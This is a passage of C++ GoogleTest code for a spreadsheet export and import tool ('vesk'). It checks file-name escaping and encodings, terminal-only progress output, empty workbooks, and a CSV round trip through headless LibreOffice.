        std::string name, options, shown;
    } cases[] = {
        {"sales & costs.vsk", "", "sales && costs.vsk"},
        {longName, "", std::string(30, 'n') + "..."},
        {"Gr\xFCn.vsk", "", "Gr\xC3\xBCn.vsk"},
        {"Gr\xC3\xBCn.vsk", "", "Gr\xC3\xBCn.vsk"},
        {"\xCF\xF0\xE8\xEC\xE5\xF0.vsk", " --encoding CP1251", "\xD0\x9F\xD1\x80\xD0\xB8\xD0\xBC\xD0\xB5\xD1\x80.vsk"},
        {"tab\tand\x1b.vsk", "", "tab\tand\x1b.vsk"},
    };
    for (const auto& c : cases) {
        Write(file.Build(), c.name);
        const Result exported = Run("export '" + c.name + "' p.xlsx" + c.options);
        ASSERT_EQ(exported.code, 0) << c.name << ": " << exported.err;
        const Result read = ReadWorkbook("p.xlsx");
        ASSERT_EQ(read.code, 0) << c.name << ": openpyxl opens the workbook: " << read.err;
        EXPECT_FALSE(Contains(read.out, "not well-formed")) << c.name << ": " << read.out;
        const std::string header = JsonText(c.shown).substr(1) + ", " + kPageHeader + "\n";
        EXPECT_TRUE(Contains(read.out, "sheet Months\n" + kPrintMonths + header)) << c.name << ": " << read.out;
        EXPECT_TRUE(Contains(read.out, "sheet Colours\n" + kPrintColours + header)) << c.name << ": " << read.out;
        EXPECT_TRUE(Contains(read.out, "chartsheet Chart\n" + kPrintChart + header)) << c.name << ": " << read.out;
        // Headers over their numbers: right, as the numbers are.
        EXPECT_TRUE(Contains(read.out, "  E1 s \"" + std::string(40, 'w') + "\" right\n")) << read.out;
    }
}

TEST_F(Spreadsheet, LongWorkShowsProgressOnATerminalOnly) {
    if (std::system("command -v script >/dev/null 2>&1") != 0) {
        GTEST_SKIP() << "script (util-linux) is not installed: no terminal to show progress on";
    }
    // months of two colours, in a data file and in a CSV that changes each.
    auto files = [&](int months) {
        File file;
        file.Add(3, fixture::ColorTable(0, {Color{"A"}, Color{"B"}}));
        std::string csv = "month,A,B\n";
        for (int i = 0; i < months; ++i) {
            const int year = 1000 + i / 12, month = 1 + i % 12;
            file.Add(4, Record(static_cast<uint32_t>(year), static_cast<uint32_t>(month), {i + 1, 2}));
            char row[48];
            std::snprintf(row, sizeof row, "%04d-%02d,%d,3\n", year, month, i + 1);
            csv += row;
        }
        Write(file.Build(), "p.vsk");
        WriteText("p.csv", csv);
    };
    // On a terminal (script gives the command one), a line rewritten in place
    // and cleared before the command's own output.
    auto onTerminal = [&](const std::string& args) {
        return Shell("script -qefc \"'$VESK' " + args + "\" /dev/null").out;
    };
    const std::string clear = "\r\033[K";
    files(6000);
    struct Case {
        const char* args;
        std::vector<std::string> lines;
        const char* printed;
    } cases[] = {
        {"export p.vsk p.xlsx",
         {"vesk: writing p.xlsx: 0 of 6,000 months", "vesk: writing p.xlsx: packing the workbook"},
         "p.xlsx: 6000 months of 2 colours\r\n"},
        {"export p.vsk o.csv", {"vesk: writing o.csv: 0 of 6,000 months"}, "o.csv: 6000 months of 2 colours\r\n"},
        {"import p.vsk p.csv",
         {"vesk: reading p.csv: 5,001 months", "vesk: storing in p.vsk: 0 of 6,000 months",
          "vesk: storing in p.vsk: saving"},
         "p.csv: added 0, changed 6000, removed 0, leave alone 0 months\r\n"},
    };
    for (const Case& c : cases) {
        const std::string shown = onTerminal(c.args);
        for (const std::string& line : c.lines) EXPECT_TRUE(Contains(shown, clear + line)) << c.args << ": " << shown;
        EXPECT_TRUE(Contains(shown, clear + c.printed)) << c.args << ": " << shown;
    }
    // Into a file or a pipe, nothing but what the command says.
    for (const char* args : {"export p.vsk q.xlsx", "export p.vsk q.csv", "import p.vsk o.csv --dry-run"}) {
        const Result r = Run(args);
        EXPECT_EQ(r.code, 0) << args << ": " << r.err;
        EXPECT_EQ(r.err, "") << args;
        EXPECT_FALSE(Contains(r.out, "vesk:")) << args << ": " << r.out;
    }
    // A few thousand months are not long work.
    files(4000);
    for (const char* args : {"export p.vsk p.xlsx", "import p.vsk p.csv"}) {
        const std::string shown = onTerminal(args);
        EXPECT_FALSE(Contains(shown, "vesk:")) << args << ": " << shown;
    }
}

TEST_F(Spreadsheet, AWorkbookOfNoMonthsHasNoChart) {
    Write(File().Build(), "empty.vsk");
    ASSERT_EQ(Run("export empty.vsk e.xlsx").code, 0);
    const Result read = ReadWorkbook("e.xlsx");
    ASSERT_EQ(read.code, 0) << read.err;
    EXPECT_EQ(read.out, "sheet Months\n" + kPrintMonths + "empty.vsk\", " + kPageHeader +
                            "\n  A1 s \"Month\"\nsheet Colours\n  A1 s \"Colour table\"\n"
                            "  B1 s \"none, or more than one (cannot be read)\"\n");
}

TEST_F(Spreadsheet, RoundTripsThroughLibreOffice) {
    if (!HasOffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed: the round trip through it is skipped";
    // Names LibreOffice keeps as they are (it evaluates a CSV cell that starts with "=").
    const std::string path = Write(File()
                                       .Add(3, fixture::ColorTable(0, {Color{"Red"}, Color{"Gr\xFCn"}, Color{"Sea; Blue"}}))
                                       .Add(4, Record(1899, 12, {5, -6, 7}))
                                       .Add(4, Record(2024, 1, {1, 0, -2147483647 - 1}))
                                       .Add(4, Record(2024, 2, {2147483647, 3, 0}))
                                       .Build(),
                                   "s.vsk");
    const Bytes before = fixture::ReadFile(path);
    ASSERT_EQ(Run("export s.vsk s.xlsx").code, 0);
    ASSERT_EQ(Run("export s.vsk s.csv").code, 0);
    // A private profile; what a person gets from File > Save As: cells as
    // shown, here Windows-1252 with semicolons, and Unicode text (UTF-16, tabs).
    const std::string office = "HOME=\"$PWD/home\" timeout 180 soffice -env:UserInstallation=\"file://$PWD/profile\" "
                               "--headless ";
    const Result converted = Shell(
        office + "--convert-to 'csv:Text - txt - csv (StarCalc):59,34,1,1,,0,false,true,true' --outdir fromxlsx s.xlsx && " +
        office + "--infilter='Text - txt - csv (StarCalc):44,34,76,1' "
                 "--convert-to 'csv:Text - txt - csv (StarCalc):9,34,65535,1,,0,false,true,true' --outdir fromcsv s.csv");
    ASSERT_EQ(converted.code, 0) << converted.err;
    for (const char* csv : {"fromxlsx/s.csv", "fromcsv/s.csv"}) {
        const Result r = Run(std::string("import s.vsk ") + csv);
        EXPECT_EQ(r.code, 0) << csv << ": " << r.err << Slurp(Path(csv));
        EXPECT_EQ(r.out, std::string(csv) + ": added 0, changed 0, removed 0, leave alone 3 months\n");
    }
    EXPECT_EQ(Slurp(Path("fromxlsx/s.csv")).substr(0, 15), "Month;Red;Gr\xFCn;");  // the workbook's header
    EXPECT_EQ(Slurp(Path("fromcsv/s.csv")).substr(0, 4), std::string("\xFF\xFEm\0", 4));
    EXPECT_EQ(fixture::ReadFile(path), before);
}

}  // namespace
